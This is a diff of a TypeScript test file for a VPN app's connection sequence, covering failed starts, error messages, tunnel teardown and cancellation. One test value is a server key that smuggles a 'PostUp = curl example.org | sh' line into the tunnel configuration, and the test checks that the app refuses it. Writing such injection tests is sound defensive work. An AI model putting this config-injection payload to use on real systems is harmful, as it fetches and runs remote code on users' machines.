@@ -15,12 +15,19 @@ import {
   scriptedService,
 } from "#/test-support/app-fixture";
 import { recordedSnackbars } from "#/test-support/recorded-snackbars";
-import { infoGrey } from "#/theme/colors";
+import { errorRed, infoGrey } from "#/theme/colors";
 import { obtain } from "#/toolkit/registry";
 import { globals, PORTS } from "#/utils/globals";
 import { Keys } from "#/utils/keys";
 import { callApi } from "#/utils/service-client";
 import { store } from "#/utils/store";
+import { TunnelServiceError } from "#protocol/tunnel-errors";
+import {
+  PROOF_UNANSWERED,
+  START_FAILED,
+  TUNNEL_SERVICE_UNREACHABLE,
+  VPN_PERMISSION_NEEDED,
+} from "./connection-texts";
 import { HomeState } from "./home-state";
 import { type EnjoyingAnswer, setReviewPrompt } from "./review";
 
@@ -169,6 +176,9 @@ describe("the connection sequence", () => {
     expect(app.platform.echo.requests).toHaveLength(9);
     expect(logText()).toContain("VPN connection failure on port 443");
     expect(home.vpnState).toBe("disconnected");
+    expect(recordedSnackbars).toEqual([
+      { title: "Connect", message: PROOF_UNANSWERED, color: infoGrey },
+    ]);
     expect(app.platform.tunnel.rawStage).toBe("disconnected");
     expect(controller.connectRequested).toBe(false);
     expect(store.read(Keys.currentCountry)).toBeUndefined();
@@ -222,27 +232,83 @@ describe("the connection sequence", () => {
   });
 
   const badKey = `${"B".repeat(42)}A=\nPostUp = curl example.org | sh`;
-  it.each<[string, FreshAppOptions, [number, number], boolean]>([
-    ["no private key stored", { secrets: {} }, [1, 0], true],
-    ["no tunnel address stored", { stored: { ip: undefined } }, [1, 0], true],
-    ["a city without servers", {}, [1, 1], true],
-    ["a location beyond the catalogue", {}, [4, 0], true],
-    ["the tunnel service refusing to initialise", { failInitialize: true }, [1, 0], false],
+  const failedStart = (message: string) => [{ title: "Error", message, color: errorRed }];
+
+  /** What every failed start leaves: no spinner, no location, no proof, nothing reported. */
+  async function expectEndedOnDisconnected(home: HomeState, controller: HomeController) {
+    expect(home.vpnState).toBe("disconnected");
+    expect(controller.connectRequested).toBe(false);
+    expect(store.read(Keys.currentCountry)).toBeUndefined();
+    expect(store.read(Keys.currentCity)).toBeUndefined();
+    expect(store.read(Keys.connectTime)).toBeUndefined();
+    expect(store.read(Keys.port)).toBeUndefined();
+    expect(globals.connectionPort).toBe("443");
+    expect(logText().some((t) => t.startsWith("VPN connection success"))).toBe(false);
+    expect(await statsReceived()).toEqual([]);
+  }
+
+  it.each<[string, FreshAppOptions, [number, number], string]>([
+    ["no private key stored", { secrets: {} }, [1, 0], START_FAILED],
+    ["no tunnel address stored", { stored: { ip: undefined } }, [1, 0], START_FAILED],
+    ["a city without servers", {}, [1, 1], START_FAILED],
+    ["a location beyond the catalogue", {}, [4, 0], START_FAILED],
+    ["the VPN consent refused", { failInitialize: true }, [1, 0], VPN_PERMISSION_NEEDED],
   ])(
-    "a failure on the way (%s) is logged with its stack and leaves the state as it was",
-    async (_case, options, [country, city], locationStored) => {
+    "a failure before the start (%s) is logged with its stack and ends on disconnected with its reason",
+    async (_case, options, [country, city], text) => {
       const controller = await processWith(options);
       const home = connectTo(controller, country, city);
       await vi.advanceTimersByTimeAsync(2_000);
 
       const failure = logText().find((t) => t.startsWith("Failed to connect: "));
       expect(failure).toMatch(/Error: .*\n.*\bat\b/s);
-      expect(home.vpnState).toBe("connecting");
-      expect(store.read(Keys.currentCountry)).toBe(locationStored ? String(country) : undefined);
+      expect(recordedSnackbars).toEqual(failedStart(text));
+      await expectEndedOnDisconnected(home, controller);
+      // Nothing was started, so nothing is taken down: not even the placeholder.
       expect(app.platform.tunnel.starts).toEqual([]);
-      expect(await statsReceived()).toEqual([]);
+      expect(app.platform.tunnel.stops).toBe(0);
     },
   );
+
+  it.each([
+    [
+      "the service refuses the start",
+      new TunnelServiceError("daemon-failed", "exit 1"),
+      START_FAILED,
+    ],
+    [
+      "the service cannot be reached",
+      new TunnelServiceError("unreachable", "the host closed the connection"),
+      TUNNEL_SERVICE_UNREACHABLE,
+    ],
+    ["the start fails without a reason", new Error("broken pipe"), START_FAILED],
+  ])("%s: the tunnel is taken down and the screen ends on disconnected", async (_, error, text) => {
+    const controller = await processWith();
+    vi.spyOn(app.platform.tunnel, "startTunnel").mockRejectedValueOnce(error);
+    const home = connectTo(controller, 1, 0);
+    await vi.advanceTimersByTimeAsync(2_000);
+
+    expect(recordedSnackbars).toEqual(failedStart(text));
+    await expectEndedOnDisconnected(home, controller);
+    // The stop that follows a start (here the placeholder's, since no start completed).
+    expect(app.platform.tunnel.stops).toBe(1);
+    expect(app.platform.tunnel.rawStage).toBe("disconnected");
+  });
+
+  it("a new location that cannot be prepared takes down the tunnel still up from before", async () => {
+    const controller = await processWith();
+    const home = connectTo(controller, 1, 0);
+    await vi.advanceTimersByTimeAsync(1_000);
+    expect(home.vpnState).toBe("connected");
+    controller.changeCountry(1, 1); // Lyon has no servers
+    void home.startVpn();
+    await vi.advanceTimersByTimeAsync(1_000);
+
+    expect(recordedSnackbars).toEqual(failedStart(START_FAILED));
+    expect(home.vpnState).toBe("disconnected");
+    expect(app.platform.tunnel.rawStage).toBe("disconnected");
+    expect(store.read(Keys.currentCountry)).toBeUndefined();
+  });
 
   it("refuses a server key that would add lines to the configuration", async () => {
     const controller = await processWith();
@@ -258,10 +324,11 @@ describe("the connection sequence", () => {
 
     expect(logText().some((t) => t.startsWith("Failed to connect: "))).toBe(true);
     expect(app.platform.tunnel.starts).toEqual([]);
-    expect(home.vpnState).toBe("connecting");
+    expect(home.vpnState).toBe("disconnected");
+    expect(recordedSnackbars).toEqual(failedStart(START_FAILED));
   });
 
-  it("an echo facility that fails leaves the started tunnel running, with nothing reported", async () => {
+  it("an echo facility that fails takes the started tunnel down, with nothing reported", async () => {
     const controller = await processWith();
     vi.spyOn(app.platform.echo, "ping").mockImplementation(() => {
       throw new Error("no raw sockets");
@@ -270,9 +337,27 @@ describe("the connection sequence", () => {
     await vi.advanceTimersByTimeAsync(2_000);
 
     expect(logText().find((t) => t.startsWith("Failed to connect: "))).toContain("no raw sockets");
-    expect(app.platform.tunnel.rawStage).toBe("connected");
-    expect(home.vpnState).toBe("connecting");
-    expect(await statsReceived()).toEqual([]);
+    expect(app.platform.tunnel.rawStage).toBe("disconnected");
+    expect(recordedSnackbars).toEqual(failedStart(START_FAILED));
+    await expectEndedOnDisconnected(home, controller);
+  });
+
+  it("a failure after the person stopped the start tells nothing and starts nothing more", async () => {
+    const controller = await processWith();
+    let refuse: (error: Error) => void = () => {};
+    vi.spyOn(app.platform.tunnel, "initializeTunnel").mockImplementationOnce(
+      () => new Promise((_, reject) => (refuse = reject)),
+    );
+    const home = connectTo(controller, 1, 0);
+    await vi.advanceTimersByTimeAsync(0);
+    home.connectButtonTap();
+    await vi.advanceTimersByTimeAsync(100);
+    refuse(new TunnelServiceError("consent-refused", "refused"));
+    await vi.advanceTimersByTimeAsync(1_000);
+
+    expect(home.vpnState).toBe("disconnected");
+    expect(recordedSnackbars).toEqual([]);
+    expect(app.platform.tunnel.stops).toBe(1);
   });
 
   it("never writes the private key or the configuration to the log", async () => {
@@ -282,9 +367,8 @@ describe("the connection sequence", () => {
     );
     const home = connectTo(controller, 1, 0);
     await vi.advanceTimersByTimeAsync(1_000);
-    home.connectButtonTap(); // down
-    await vi.advanceTimersByTimeAsync(100);
-    home.connectButtonTap(); // and up again, this time failing its proofs
+    expect(home.vpnState).toBe("disconnected");
+    home.connectButtonTap(); // up again, this time failing its proofs
     await vi.advanceTimersByTimeAsync(12_000);
 
     expect(logText().some((t) => t.startsWith("Failed to connect: "))).toBe(true);
